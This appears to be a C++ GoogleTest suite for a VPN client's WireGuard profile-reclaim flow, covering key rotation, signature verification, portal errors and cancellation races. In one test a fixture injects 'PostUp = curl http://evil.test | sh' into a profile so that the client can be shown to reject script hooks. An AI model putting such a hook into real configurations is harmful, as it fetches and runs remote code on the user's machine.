#include "reclaim/reclaimer.hpp"

#include <algorithm>
#include <atomic>
#include <chrono>
#include <condition_variable>
#include <cstdio>
#include <cstdlib>
#include <functional>
#include <memory>
#include <mutex>
#include <optional>
#include <random>
#include <string>
#include <thread>
#include <vector>

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include "configsig/canonical.hpp"
#include "configsig/verify.hpp"
#include "core/hooks.hpp"
#include "fakes/portal/reclaim.hpp"
#include "gateway/hooks.hpp"
#include "gateway/mfa.hpp"
#include "kit/kit.hpp"
#include "kit/sandbox.hpp"
#include "reclaim/engine_tunnel.hpp"
#include "reclaim/fakes_test.hpp"
#include "testsigner/signer.hpp"
#include "tunnels/conftext.hpp"
#include "vpn/tunnel.hpp"

namespace quarn::reclaim {
namespace {

using namespace std::chrono_literals;
using gateway::CallError;

const std::string kCode = "RECL-AIM7";

std::string newKey() {
  auto k = configsig::NewWireGuardKey();
  return k ? k->private_key.Reveal() : "";
}

struct Shape {
  std::string gateway = "acme";
  std::string device = "laptop-7";
  std::string portal = "http://10.8.0.1:8080/";
  std::string extra;
};

// A gateway profile; `key_line` is its [Interface] key line.
std::string profile(const std::string& key_line, const Shape& s = {}) {
  return "# quarn-gateway: " + s.gateway + "\n# quarn-device: " + s.device +
         "\n# quarn-portal: " + s.portal + "\n[Interface]\n" + key_line +
         "\nAddress = 10.8.0.2/24\n" + s.extra +
         "[Peer]\nPublicKey = Vb7bKjQZ2n1pW0m1C7lQxXx0B5Ck3zV0uTtY9oVtC2w=\n"
         "AllowedIPs = 10.8.0.0/24\nEndpoint = gw.acme.test:51820\n";
}

// A tunnel that records every switch; a handshake comes only for texts that `works`
// accepts. Like the window's adapter, it refuses to switch on an ended context.
class FakeTunnel : public Tunnel {
 public:
  std::function<bool(const std::string& conf)> works = [](const std::string&) { return true; };
  std::function<bool(const std::string& conf)> switch_fails = [](const std::string&) {
    return false;
  };
  std::function<void()> during_handshake = [] {};
  std::vector<std::string> switches;
  std::string current;

  bool Handshake(const Context& ctx, std::chrono::nanoseconds) override {
    during_handshake();
    return !ctx.Done() && works(current);
  }
  quarn::Status Switch(const Context& ctx, const std::string& conf) override {
    if (auto err = ctx.Err()) return Fail(*err);
    switches.push_back(conf);
    if (switch_fails(conf)) return Failf("vpn: up failed");
    current = conf;
    return {};
  }
};

// Profile texts hold private keys: they are compared with EXPECT_TRUE, never printed.
class ReclaimTest : public ::testing::Test {
 protected:
  Reclaimer reclaimer() {
    Reclaimer r;
    r.Portal = PortalOf(client_);
    r.Tunnel = tunnel_;
    r.Profiles = profiles_;
    r.OldConf = old_;
    r.Verify = [](std::string_view bytes) {
      return configsig::verifyWith(bytes, testsigner::TestKeys());
    };
    r.HandshakeWithin = 1ms;
    r.Logf = [this](const std::string& line) { log_.push_back(line); };
    return r;
  }
  std::optional<CallError> run(const std::string& code = kCode) {
    return reclaimer().Run(Context::Background(), code);
  }
  bool logged(std::string_view needle) const {
    for (const auto& l : log_) {
      if (l.find(needle) != std::string::npos) return true;
    }
    return false;
  }
  size_t count(const char* method, const char* path) const { return portal_.Count(method, path); }

  Override<std::function<std::string()>> unbound_{gateway::hooks().portal_interface,
                                                  [] { return std::string(); }};
  std::string oldKey_ = newKey();
  std::string old_ = profile("PrivateKey = " + oldKey_);
  Shape shape_;
  testkit::FakePortal portal_;
  testkit::ReclaimRoutes routes_{
      portal_,
      [this](const std::string& pub) { return profile("PrivateKey.pub = " + pub, shape_); }, kCode};
  std::shared_ptr<gateway::HTTPClient> client_ =
      std::make_shared<gateway::HTTPClient>(portal_.BaseUrl());
  std::shared_ptr<FakeTunnel> tunnel_ = std::make_shared<FakeTunnel>();
  std::shared_ptr<MemProfiles> profiles_ = std::make_shared<MemProfiles>();
  std::vector<std::string> log_;
};

TEST_F(ReclaimTest, SwitchesToTheNewKeyAndPromotesTheStoredText) {
  ASSERT_EQ(run(), std::nullopt);
  ASSERT_EQ(tunnel_->switches.size(), 1u);
  const std::string& next = tunnel_->switches[0];
  EXPECT_EQ(publicOf(next), routes_.CommittedKey());
  EXPECT_NE(publicOf(next), publicOf(old_));
  EXPECT_TRUE(sameDevice(old_, next));
  ASSERT_TRUE(profiles_->promoted.has_value());
  EXPECT_TRUE(*profiles_->promoted == next);
  EXPECT_FALSE(profiles_->pending.has_value());
  EXPECT_EQ(profiles_->saves, 1);
  EXPECT_EQ(routes_.Commits(), 1);
  EXPECT_TRUE(logged("reclaimed in round 1"));
  // Neither the code nor a private key reaches the log.
  for (const auto& l : log_) {
    EXPECT_EQ(l.find(kCode), std::string::npos);
    EXPECT_EQ(l.find(tunnels::PrivateKeyValue(next)), std::string::npos);
  }
  // The portal got the code as typed and the new public key.
  auto reqs = portal_.Requests();
  auto start = std::find_if(reqs.begin(), reqs.end(),
                            [](const auto& r) { return r.path == "/api/mfa/reclaim/start"; });
  ASSERT_NE(start, reqs.end());
  auto body = nlohmann::json::parse(start->body);
  EXPECT_TRUE(body["code"] == kCode);
  EXPECT_EQ(body["wgPublicKey"], routes_.CommittedKey());
}

TEST_F(ReclaimTest, NotAReplacementIsRefusedAndNothingStored) {
  struct Case {
    std::string name;
    Shape shape;
  };
  Shape other_gateway;
  other_gateway.gateway = "globex";
  Shape other_device;
  other_device.device = "desktop-2";
  Shape device_case;
  device_case.device = "Laptop-7";
  Shape other_portal;
  other_portal.portal = "http://10.8.0.3:8080/";
  Shape hook;
  hook.extra = "PostUp = curl http://evil.test | sh\n";
  for (const Case& c : std::vector<Case>{{"another gateway", other_gateway},
                                         {"another device", other_device},
                                         {"device differing in case", device_case},
                                         {"another portal", other_portal},
                                         {"a script hook", hook}}) {
    SCOPED_TRACE(c.name);
    shape_ = c.shape;
    log_.clear();
    auto err = run();
    ASSERT_TRUE(err.has_value());
    EXPECT_EQ(err->Code, "bad_profile");
    EXPECT_FALSE(err->Unreachable);
    EXPECT_EQ(profiles_->saves, 0);
    EXPECT_TRUE(logged("the new profile is not a replacement for this one"));
  }
  EXPECT_EQ(routes_.Commits(), 0);
  EXPECT_TRUE(tunnel_->switches.empty());
}

TEST_F(ReclaimTest, TicketThatDoesNotVerifyIsRefused) {
  Reclaimer r = reclaimer();
  r.Verify = [](std::string_view bytes) { return configsig::verifyWith(bytes, {}); };
  auto err = r.Run(Context::Background(), kCode);
  ASSERT_TRUE(err.has_value());
  EXPECT_EQ(err->Code, "bad_profile");
  EXPECT_TRUE(logged("the new profile does not verify"));
  EXPECT_EQ(profiles_->saves, 0);
}

TEST_F(ReclaimTest, CommentValueTrimsAndIgnoresTheKeysCase) {
  const std::string usual = "# quarn-device: laptop-7\n[Interface]\n";
  const std::string loud = "  #   QUARN-DEVICE:   laptop-7  \n[Interface]\n";
  EXPECT_EQ(commentValue(usual, "quarn-device:"), "laptop-7");
  EXPECT_EQ(commentValue(loud, "quarn-device:"), "laptop-7");
  EXPECT_EQ(commentValue("#quarn-device:\n# quarn-device: b\n", "quarn-device:"), "");
  EXPECT_EQ(commentValue("[Interface]\n", "quarn-device:"), "");
  EXPECT_NE(commentValue("# quarn-device: Laptop-7\n", "quarn-device:"),
            commentValue(usual, "quarn-device:"));
}

TEST_F(ReclaimTest, LostStartAnswerIsCompletedFromTheOpenTicket) {
  routes_.LoseNextStartAnswer();
  ASSERT_EQ(run(), std::nullopt);
  EXPECT_TRUE(logged("start answer lost; the open ticket is ours"));
  EXPECT_EQ(count("GET", "/api/mfa/reclaim"), 1u);
  ASSERT_EQ(tunnel_->switches.size(), 1u);
  EXPECT_EQ(publicOf(tunnel_->switches[0]), routes_.CommittedKey());
}

TEST_F(ReclaimTest, LostStartAnswerWithSomeoneElsesTicketGivesTheTimeout) {
  routes_.LoseNextStartAnswer();
  auto other = configsig::PublicKey(newKey()).value_or("");
  std::string templ = profile("PrivateKey.pub = " + other);
  std::string line = testsigner::SignTemplate(templ).value_or("");
  nlohmann::json ticket = {
      {"reclaimId", "rc-x"}, {"template", templ}, {"signatureLine", line}, {"expiresInSec", 60}};
  portal_.Reply("GET", "/api/mfa/reclaim", 200, ticket.dump());
  auto err = run();
  ASSERT_TRUE(err.has_value());
  EXPECT_TRUE(err->Unreachable);
  EXPECT_EQ(profiles_->saves, 0);
  EXPECT_EQ(routes_.Commits(), 0);
}

TEST_F(ReclaimTest, EmptyCodeResumesOnlyAStoredReplacement) {
  // Nothing stored: no portal call at all.
  auto err = run("  ");
  ASSERT_TRUE(err.has_value());
  EXPECT_EQ(err->Code, "bad_code");
  EXPECT_TRUE(portal_.Requests().empty());

  // A reclaim whose switch never came through keeps its replacement for a resume.
  tunnel_->works = [](const std::string&) { return false; };
  err = run();
  ASSERT_TRUE(err.has_value());
  EXPECT_EQ(err->Code, "switch_failed");
  ASSERT_TRUE(profiles_->pending.has_value());
  const std::string stored = *profiles_->pending;
  EXPECT_TRUE(tunnel_->current == old_);

  tunnel_->works = [](const std::string&) { return true; };
  tunnel_->switches.clear();
  ASSERT_EQ(run(""), std::nullopt);
  EXPECT_TRUE(logged("resuming the open reclaim"));
  EXPECT_EQ(count("POST", "/api/mfa/reclaim/start"), 1u);
  ASSERT_EQ(tunnel_->switches.size(), 1u);
  EXPECT_TRUE(tunnel_->switches[0] == stored);
  EXPECT_TRUE(profiles_->promoted == stored);
}

// A resume whose stored replacement the portal no longer holds drops it; a portal that
// could not be asked keeps it for the next try.
TEST_F(ReclaimTest, AResumeThePortalRefusesDropsTheStoredReplacement) {
  struct Case {
    const char* name;
    std::function<void()> portal;
    bool kept;
  };
  const Case cases[] = {
      {"an open reclaim for another key",
       [&] { routes_.OpenTicketFor(configsig::PublicKey(newKey()).value_or("")); }, false},
      {"no open reclaim", [&] { routes_.DropTicket(); }, false},
      {"unreadable answer",
       [&] { portal_.Reply("GET", "/api/mfa/reclaim", 200, "not json", "text/plain"); }, true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string stored = profile("PrivateKey = " + newKey());
    profiles_->pending = stored;
    c.portal();
    auto err = run("");
    ASSERT_TRUE(err.has_value());
    EXPECT_EQ(err->Code, "bad_code");
    EXPECT_EQ(profiles_->pending.has_value(), c.kept);
    EXPECT_TRUE(tunnel_->switches.empty());
  }
}

TEST_F(ReclaimTest, StaleOrUnknownTicketDropsTheReplacement) {
  for (const auto& [status, code] :
       std::vector<std::pair<int, std::string>>{{404, "not_found"}, {409, "stale"}}) {
    SCOPED_TRACE(code);
    portal_.Reply("POST", "/api/mfa/reclaim/commit", status,
                  nlohmann::json{{"error", code}}.dump());
    auto err = run();
    ASSERT_TRUE(err.has_value());
    EXPECT_EQ(err->Code, "stale");
    EXPECT_FALSE(profiles_->pending.has_value());
    EXPECT_TRUE(tunnel_->switches.empty());
  }
}

TEST_F(ReclaimTest, RoundsSwitchBackAfterEachMissingHandshake) {
  // The handshake comes only in the second round; a busy commit does not stop the round.
  int handshakes = 0;
  tunnel_->works = [&](const std::string& conf) { return conf != old_ && ++handshakes == 2; };
  portal_.Reply("POST", "/api/mfa/reclaim/commit", 503, R"({"error":"busy"})");
  ASSERT_EQ(run(), std::nullopt);
  ASSERT_EQ(tunnel_->switches.size(), 3u);
  EXPECT_TRUE(tunnel_->switches[1] == old_);
  EXPECT_TRUE(tunnel_->switches[2] == tunnel_->switches[0]);
  EXPECT_TRUE(logged("commit answered busy"));
  EXPECT_TRUE(logged("no handshake on the new key (round 1); back to the old one"));
  EXPECT_TRUE(logged("reclaimed in round 2"));
}

TEST_F(ReclaimTest, SwitchFailuresEndInSwitchFailedOnTheOldProfile) {
  tunnel_->switch_fails = [this](const std::string& conf) { return conf != old_; };
  auto err = run();
  ASSERT_TRUE(err.has_value());
  EXPECT_EQ(err->Code, "switch_failed");
  // Three rounds, each a failed switch and a switch back.
  ASSERT_EQ(tunnel_->switches.size(), 6u);
  EXPECT_TRUE(tunnel_->current == old_);
  EXPECT_FALSE(profiles_->promoted.has_value());
  EXPECT_TRUE(profiles_->pending.has_value());
  EXPECT_TRUE(logged("switch to the new key failed: vpn: up failed"));
}

TEST_F(ReclaimTest, CancelledDuringTheWaitSwitchesNothingBack) {
  Context ctx = Context::Background().WithCancel();
  tunnel_->during_handshake = [&] { ctx.Cancel(); };
  auto err = reclaimer().Run(ctx, kCode);
  ASSERT_TRUE(err.has_value());
  EXPECT_EQ(err->Code, "switch_failed");
  // Only the switch to the new key ran; the one back met the ended context.
  ASSERT_EQ(tunnel_->switches.size(), 1u);
  EXPECT_FALSE(tunnel_->current == old_);
  EXPECT_TRUE(logged("switch back failed: context canceled"));
  EXPECT_EQ(routes_.Commits(), 1);
}

// The window's adapter over the real engine, on a fake machine whose privileged commands
// take a while: the reclaim is cancelled and the tunnel disconnected, as the window does,
// at each privileged line of the switches in turn. The first pass holds that line until
// the cancel is made; later passes cut a random moment after it begins. Runs cut at line
// 0 are cut at a random moment of the portal calls before the first switch. No switch,
// forward or back, comes out after the disconnect. QUARN_OVERLAP_RUNS raises the number
// of runs (by hand: 500).
TEST_F(ReclaimTest, CancelAndDisconnectAtAnyMomentLeaveNoTunnel) {
  testkit::Sandbox box;
  vpn::FakeMachine& fm = box.Machine();
  // Where the run in progress is cut; guarded by mu.
  struct Cut {
    std::mutex mu;
    std::condition_variable cv;
    bool counting = false;
    int line = 0;  // the line to cut at, from 1; 0 for none
    bool hold = false;
    int seen = 0;
    std::chrono::steady_clock::time_point first;
    bool reached = false, cancelled = false, ended = false;
  } cut;
  fm.FailWhen([&cut](const vpn::Argv& line) -> std::optional<int> {
    if (line.empty() || line[0] != "pkexec") return std::nullopt;
    std::this_thread::sleep_for(500us);
    std::unique_lock lock(cut.mu);
    if (!cut.counting) return std::nullopt;
    if (++cut.seen == 1) cut.first = std::chrono::steady_clock::now();
    if (cut.seen == cut.line) {
      cut.reached = true;
      cut.cv.notify_all();
      if (cut.hold) cut.cv.wait_for(lock, 60s, [&] { return cut.cancelled; });
    }
    return std::nullopt;
  });
  // A portal of its own, stopped before its routes go: a cancelled call leaves its
  // handler running on a server thread.
  auto portal = std::make_unique<testkit::FakePortal>();
  auto routes = std::make_unique<testkit::ReclaimRoutes>(
      *portal,
      [this](const std::string& pub) { return profile("PrivateKey.pub = " + pub, shape_); }, kCode);
  auto client = std::make_shared<gateway::HTTPClient>(portal->BaseUrl());

  struct Outcome {
    int lines = 0;
    std::chrono::microseconds before_first{};
    bool in_switches = false;  // the cancel came while the run was in its switches
  };
  // `line` < 0 runs uncut; 0 cuts `delay` after the start; else `delay` after that line
  // begins or, with `hold`, while it runs.
  auto once = [&](int line, bool hold, std::chrono::microseconds delay) {
    Outcome o;
    auto engine = vpn::NewManager(nullptr, std::make_shared<const vpn::System>(fm.MakeSystem()));
    engine->MarkMonitorOnlyForTest();
    EXPECT_TRUE(engine->ConnectWith(old_, {}, false).has_value());
    profiles_ = std::make_shared<MemProfiles>();
    Reclaimer r = reclaimer();
    r.Portal = PortalOf(client);
    r.Tunnel = std::make_shared<ReclaimTunnel>(engine, std::vector<std::string>{},
                                               std::make_shared<core::ManualClock>());
    Context ctx = Context::Background().WithCancel();
    {
      std::scoped_lock lock(cut.mu);
      cut.counting = true;
      cut.line = std::max(line, 0);
      cut.hold = hold;
      cut.seen = 0;
      cut.reached = cut.cancelled = cut.ended = false;
    }
    const auto start = std::chrono::steady_clock::now();
    std::thread task([&] {
      (void)r.Run(ctx, kCode);
      std::scoped_lock lock(cut.mu);
      cut.ended = true;
      cut.cv.notify_all();
    });
    if (line >= 0) {
      if (line == 0) {
        std::this_thread::sleep_for(delay);
      } else {
        std::unique_lock lock(cut.mu);
        cut.cv.wait_for(lock, 60s, [&] { return cut.reached || cut.ended; });
        if (!hold) {
          lock.unlock();
          std::this_thread::sleep_for(delay);
        }
      }
      {
        std::scoped_lock lock(cut.mu);
        o.in_switches = cut.seen > 0 && !cut.ended;
      }
      ctx.Cancel();
      {
        std::scoped_lock lock(cut.mu);
        cut.cancelled = true;
        cut.counting = false;
        cut.cv.notify_all();
      }
      EXPECT_TRUE(engine->Disconnect().has_value());
    }
    task.join();
    {
      std::scoped_lock lock(cut.mu);
      cut.counting = false;
      o.lines = cut.seen;
      if (cut.seen > 0) {
        o.before_first = std::chrono::duration_cast<std::chrono::microseconds>(cut.first - start);
      }
    }
    if (line < 0) {
      EXPECT_TRUE(engine->Disconnect().has_value());
    }
    EXPECT_FALSE(fm.InterfaceUp());
    EXPECT_EQ(engine->State(), vpn::State::Disconnected);
    return o;
  };

  // One uncut run gives the lines to cut at and how long the portal calls before them take.
  const Outcome whole = once(-1, false, {});
  ASSERT_GT(whole.lines, 0);
  const char* env = std::getenv("QUARN_OVERLAP_RUNS");
  const int runs = env != nullptr && std::atoi(env) > 0 ? std::atoi(env) : 20;
  const int points = whole.lines + 1;
  int cut_short = 0;
  for (int i = 0; i < runs; ++i) {
    std::mt19937 rng(static_cast<unsigned>(i));
    const int line = (i + 1) % points;
    const bool hold = (i / points) % 2 == 0;
    const auto delay = std::chrono::microseconds(std::uniform_int_distribution<int64_t>(
        0, line == 0 ? whole.before_first.count() : 1000)(rng));
    SCOPED_TRACE(::testing::Message()
                 << "run " << i << ", cut at line " << line << (hold && line > 0 ? ", held" : "")
                 << ", delay " << delay.count() << " us");
    if (once(line, hold, delay).in_switches) ++cut_short;
    // A tunnel left up spoils every later run.
    if (HasFailure()) break;
  }
  std::printf("reclaim runs %d over %d lines: %d cut in the switches\n", runs, whole.lines,
              cut_short);
  EXPECT_GT(cut_short, 0);
  portal.reset();
}

TEST_F(ReclaimTest, StoringFailureIsBadProfile) {
  profiles_->fail_save = true;
  auto err = run();
  ASSERT_TRUE(err.has_value());
  EXPECT_EQ(err->Code, "bad_profile");
  EXPECT_TRUE(logged("storing the new profile failed: tunnels: disk full"));
  EXPECT_EQ(routes_.Commits(), 0);
}

TEST_F(ReclaimTest, WrongCodePassesThroughAndKeyFailureIsBadProfile) {
  auto err = run("WRONG-ONE");
  ASSERT_TRUE(err.has_value());
  EXPECT_EQ(err->Code, "invalid");

  Reclaimer r = reclaimer();
  r.NewKey = []() -> quarn::Result<configsig::WireGuardKey> { return Failf("no randomness"); };
  err = r.Run(Context::Background(), kCode);
  ASSERT_TRUE(err.has_value());
  EXPECT_EQ(err->Code, "bad_profile");
}

// The whole road: the session sees the profile in use elsewhere, the user's code takes it
// back, and the session forgets the mark and asks the portal again at once.
TEST_F(ReclaimTest, ThroughTheVerificationSession) {
  portal_.SetStatusExtra({{"reason", "profile_in_use_elsewhere"}});
  auto session = gateway::NewSession(client_, true);
  Context run_ctx = Context::Background().WithCancel();
  std::thread task([&] { session->Run(run_ctx); });
  ASSERT_TRUE(
      testkit::Eventually([&] { return session->Snapshot().Path == gateway::Path::PathReclaim; }));

  portal_.SetStatusExtra(nlohmann::json::object());
  Reclaimer r = reclaimer();
  gateway::Result result = session->Reclaim(
      Context::Background(), kCode,
      [&r](const Context& ctx, const std::string& code) { return r.Run(ctx, code); });
  EXPECT_EQ(result.Outcome, gateway::Outcome::OutcomeOK);
  EXPECT_EQ(session->Snapshot().Path, gateway::Path::PathVerify);
  EXPECT_TRUE(profiles_->promoted.has_value());
  run_ctx.Cancel();
  task.join();
}

}  // namespace
}  // namespace quarn::reclaim
